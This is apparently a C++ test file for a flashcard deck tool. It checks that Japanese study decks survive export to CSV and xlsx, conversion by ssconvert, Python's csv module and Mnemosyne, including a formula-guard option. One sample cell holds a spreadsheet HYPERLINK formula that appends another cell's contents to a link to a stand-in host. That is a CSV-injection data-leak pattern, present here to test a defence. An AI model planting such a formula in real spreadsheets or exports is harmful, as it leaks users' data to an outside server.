// Decks through the real programs a learner moves them to: Gnumeric's ssconvert (a spreadsheet
// that reads and writes CSV and xlsx), Python's csv module, Mnemosyne's own importer and export.
// A test whose program is not installed is skipped and says which.

#include <gtest/gtest.h>

#include <cstdlib>
#include <string>
#include <vector>

#include "card_format/history_rules.h"
#include "deck_tool/command/text_import.h"
#include "deck_tool/mnemosyne/text.h"
#include "deck_tool/tables/table_export.h"
#include "deck_tool/tables/xlsx_export.h"
#include "tests/deck_tool/deck_support.h"

namespace vantro::deck {
namespace {

using test::card_line;
using test::kNewCard;
using test::TempDir;

bool installed(const std::string& program) {
  return std::system(("command -v " + program + " > /dev/null 2>&1").c_str()) == 0;
}

int run(const std::string& command) { return std::system((command + " > /dev/null 2>&1").c_str()); }

std::string quoted(const std::filesystem::path& path) { return "'" + path.string() + "'"; }

// Cards a spreadsheet takes for something else when it can: a formula, numbers, a fraction, a
// date, a full-width number; and a code whose twin Unicode gives back.
std::string cells_a_spreadsheet_changes() {
  return card_line(kNewCard, "", "みる", "=HYPERLINK(\"http://e.xx/\"&B2,\"see\")") +
         card_line("M[1]T[ 12]L[4]D[315000]", "", "ゼロゼロ", "007") +
         card_line(kNewCard, "", "半分", "1/2") + card_line(kNewCard, "", "はち", "８０") +
         card_line(kNewCard, "", "日付", "2025-03-04") + card_line(kNewCard, "", "足す", "+1") +
         card_line(kNewCard, "", "家で", "@home") + "M[2]T[  1]L[1]D[ 8000][][\xED\x40][kanji]\r\n";
}

HistoryReading deck_of(const std::string& lines) {
  HistoryReading deck = read_history(lines, HistoryScan::every_line);
  EXPECT_TRUE(deck.findings.empty());
  return deck;
}

std::string imported(const std::filesystem::path& file, const ImportOptions& options = {}) {
  const ImportResult result = import_deck(test::read_file(file), options);
  EXPECT_TRUE(result.errors.empty())
      << file << ":" << result.errors.at(0).line << ": " << result.errors.at(0).text;
  return result.deck;
}

TEST(OtherPrograms, AWorkbookOfTextCellsKeepsEveryCardThroughASpreadsheet) {
  if (!installed("ssconvert"))
    GTEST_SKIP() << "ssconvert (Debian package gnumeric) is not installed";
  test::ScopedTimeZone zone("JST-9");
  TempDir dir;
  for (const std::string& lines : {cells_a_spreadsheet_changes(), test::demo_deck()}) {
    const XlsxExport workbook = table_to_xlsx(deck_table(deck_of(lines)));
    ASSERT_FALSE(workbook.error) << workbook.error->text;
    test::write_file(dir / "deck.xlsx", workbook.bytes);
    std::filesystem::remove(dir / "deck.csv");
    ASSERT_EQ(run("ssconvert " + quoted(dir / "deck.xlsx") + " " + quoted(dir / "deck.csv")), 0);
    EXPECT_EQ(imported(dir / "deck.csv"), lines);
  }
}

TEST(OtherPrograms, TheFormulaGuardKeepsFormulasThroughASpreadsheetsCsv) {
  if (!installed("ssconvert"))
    GTEST_SKIP() << "ssconvert (Debian package gnumeric) is not installed";
  test::ScopedTimeZone zone("JST-9");
  TempDir dir;
  const HistoryReading deck = deck_of(cells_a_spreadsheet_changes());
  ImportOptions guarded;
  guarded.formula_guard = true;
  for (const bool guard : {false, true}) {
    test::write_file(dir / "deck.csv", export_deck(deck, Format::csv, guard));
    std::filesystem::remove(dir / "sheet.xlsx");
    std::filesystem::remove(dir / "back.csv");
    ASSERT_EQ(run("ssconvert " + quoted(dir / "deck.csv") + " " + quoted(dir / "sheet.xlsx")), 0);
    ASSERT_EQ(run("ssconvert " + quoted(dir / "sheet.xlsx") + " " + quoted(dir / "back.csv")), 0);
    const HistoryReading back =
        deck_of(imported(dir / "back.csv", guard ? guarded : ImportOptions{}));
    ASSERT_EQ(back.headers.size(), deck.headers.size());
    // The formula is a formula no more, and the cards that start as one come back as they were;
    // numbers and dates in plain CSV are the spreadsheet's to change (xlsx keeps them).
    const std::string formula = test::cp932("=HYPERLINK(\"http://e.xx/\"&B2,\"see\")");
    EXPECT_EQ(item_text(back.texts[0].item3), guard ? formula : "see") << guard;
    if (guard) {
      EXPECT_EQ(item_text(back.texts[5].item3), "+1");
      EXPECT_EQ(item_text(back.texts[6].item3), "@home");
    }
  }
}

TEST(OtherPrograms, PythonsCsvModuleReadsAndWritesTheTablesAsTheyAre) {
  if (!installed("python3")) GTEST_SKIP() << "python3 is not installed";
  test::ScopedTimeZone zone("JST-9");
  TempDir dir;
  const std::string lines = cells_a_spreadsheet_changes() + test::demo_deck();
  const HistoryReading deck = deck_of(lines);
  struct Case {
    Format format;
    const char* dialect;
  };
  for (const Case c : {Case{Format::csv, "excel"}, Case{Format::tsv, "excel-tab"}}) {
    test::write_file(dir / "deck.txt", export_deck(deck, c.format));
    const std::string script =
        "import csv,sys\n"
        "rows = list(csv.reader(open(sys.argv[1], newline='', encoding='utf-8'), "
        "dialect=sys.argv[3]))\n"
        "csv.writer(open(sys.argv[2], 'w', newline='', encoding='utf-8'), "
        "dialect=sys.argv[3]).writerows(rows)\n";
    test::write_file(dir / "copy.py", script);
    ASSERT_EQ(run("python3 " + quoted(dir / "copy.py") + " " + quoted(dir / "deck.txt") + " " +
                  quoted(dir / "copy.txt") + " " + c.dialect),
              0);
    EXPECT_EQ(imported(dir / "copy.txt"), lines) << c.dialect;
  }
}

TEST(OtherPrograms, MnemosynesImporterTakesTheExportAndItsExportComesBack) {
  const std::filesystem::path script =
      std::filesystem::path(VANTRO_SOURCE_DIR) / "tests/deck_tool/mnemosyne_round_trip.py";
  if (!installed("/usr/bin/python3") || run("/usr/bin/python3 -c 'import mnemosyne.script'") != 0) {
    GTEST_SKIP() << "Mnemosyne (Debian package mnemosyne) is not installed";
  }
  TempDir dir;
  // A card with no Japanese, which would make Mnemosyne refuse the whole file, is left out.
  const std::string lines = test::demo_deck() + card_line(kNewCard, "", "", "no meaning") +
                            "M[2]T[  1]L[1]D[ 8000][\x87\x90][\xED\x40][kanji]\r\n";
  const HistoryReading deck = deck_of(lines);
  const MnemosyneExport exported = export_for_mnemosyne(deck);
  EXPECT_EQ(exported.left_out, 1);
  test::write_file(dir / "deck.txt", exported.text);
  const std::string command = "/usr/bin/python3 " + quoted(script) + " " +
                              quoted(dir / "deck.txt") + " " + quoted(dir / "out.txt") + " " +
                              quoted(dir / "data");
  ASSERT_EQ(run(command), 0) << "Mnemosyne refused the file; run " << command;

  ImportOptions mnemosyne;
  mnemosyne.source = Source::mnemosyne;
  const HistoryReading back = deck_of(imported(dir / "out.txt", mnemosyne));
  // Every card the right way round, its three items as they were (the twins' bytes too);
  // Mnemosyne keeps its own history, so the reviews start anew.
  ASSERT_EQ(back.headers.size(), deck.headers.size() - 1);
  std::size_t b = 0;
  for (std::size_t i = 0; i < deck.headers.size(); ++i) {
    if (item_text(deck.texts[i].item2).empty()) continue;
    EXPECT_EQ(item_text(back.texts[b].item1), item_text(deck.texts[i].item1)) << i;
    EXPECT_EQ(item_text(back.texts[b].item2), item_text(deck.texts[i].item2)) << i;
    EXPECT_EQ(item_text(back.texts[b].item3), item_text(deck.texts[i].item3)) << i;
    ++b;
  }
}

}  // namespace
}  // namespace vantro::deck
